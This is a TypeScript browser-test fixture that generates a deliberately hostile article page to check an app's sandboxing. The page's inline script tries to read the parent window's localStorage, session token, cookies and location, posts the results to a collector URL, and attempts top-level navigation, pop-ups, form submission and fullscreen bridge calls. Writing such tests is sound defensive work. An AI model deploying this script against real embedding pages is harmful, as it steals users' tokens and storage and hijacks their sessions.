// An article whose page tries what a server's page must never manage inside the app: reading the
// app's window and storage, moving or opening pages, a form, a refresh to another server, and
// full screen without a video in it. The browser tests add it; what its script finds is posted
// to the collector.
export const HOSTILE_TITLE = '恶意页面测试';

export function hostileBody(collector: string, other: string): string {
  const target = JSON.stringify(collector);
  return `<!doctype html>
<html lang="zh-CN">
<head><meta charset="UTF-8"><title>${HOSTILE_TITLE}</title>
<meta http-equiv="refresh" content="8;url=${other.replace(/"/g, '')}/pages/second.html">
</head>
<body>
<h1 id="hostile-title">${HOSTILE_TITLE}</h1>
<form id="hostile-form" action="${collector.replace(/"/g, '')}?form=1" method="post"><input name="q" value="表单"></form>
<a id="hostile-js" href="javascript:parent.location='about:blank'">脚本链接</a>
<script>
(function(){
  var found = {};
  function tryRead(name, read) { try { found[name] = read(); } catch (e) { found[name] = 'blocked'; } }
  tryRead('parentStorage', function () { return JSON.stringify(parent.localStorage); });
  tryRead('topStorage', function () { return JSON.stringify(top.localStorage); });
  tryRead('parentToken', function () { return String(parent.session && parent.session.token); });
  tryRead('ownStorage', function () { return JSON.stringify(localStorage); });
  tryRead('cookie', function () { return document.cookie; });
  tryRead('parentHref', function () { return String(parent.location.href); });
  try { fetch(${target}, { method: 'POST', mode: 'no-cors', body: JSON.stringify(found) }); } catch (e) {}
  try { top.location = 'about:blank'; } catch (e) {}
  try { window.open('about:blank'); } catch (e) {}
  try { document.getElementById('hostile-form').submit(); } catch (e) {}
  try { document.getElementById('hostile-js').click(); } catch (e) {}
  if (window.__bridge_ready) {
    window.__bridge_ready(function (call) {
      call('requestFullscreenVideoPlay', { start: true }, function (error, result) {
        document.body.setAttribute('data-fullscreen-answer', JSON.stringify([error, result === undefined ? null : result]));
      });
    });
  }
})();
</script>
</body>
</html>`;
}
